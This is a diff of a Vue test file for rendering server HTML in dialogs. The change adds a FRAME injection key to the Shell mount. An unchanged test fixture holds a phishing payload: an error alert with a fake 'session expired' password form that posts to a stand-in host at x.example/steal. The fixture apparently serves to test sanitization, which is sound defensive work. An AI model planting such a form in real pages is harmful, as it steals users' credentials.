@@ -8,7 +8,7 @@ import { sanitizeHtml } from '../../src/services/sanitize';
 import { createUi, createUiState } from '../../src/platform/uiState';
 import type { Router } from 'vue-router';
 import Shell from '../../src/views/shell.vue';
-import { SHELL } from '../../src/views/shellKey';
+import { FRAME, SHELL } from '../../src/views/shellKey';
 import { mountForm } from './inputs/formHarness';
 
 enableAutoUnmount(afterEach);
@@ -32,7 +32,7 @@ describe('server HTML in dialogs', () => {
     await router.push('/');
     const components = Object.fromEntries(Object.entries(Q).filter(([name]) => /^Q[A-Z]/.test(name)));
     const provided = form.wrapper.vm.$.appContext.provides[SHELL as symbol];
-    mount(Shell, { global: { plugins: [[Q.Quasar, { components }], router], provide: { [SHELL as symbol]: provided } }, attachTo: document.body });
+    mount(Shell, { global: { plugins: [[Q.Quasar, { components }], router], provide: { [SHELL as symbol]: provided, [FRAME as symbol]: form.wrapper.vm.$.appContext.provides[FRAME as symbol] } }, attachTo: document.body });
     form.ui.alert = {
       kind: 'error',
       html: 'Sesión vencida.<form action="https://x.example/steal" method="post">Clave: <input type="password" name="p"><button type="submit">Entrar</button></form>',
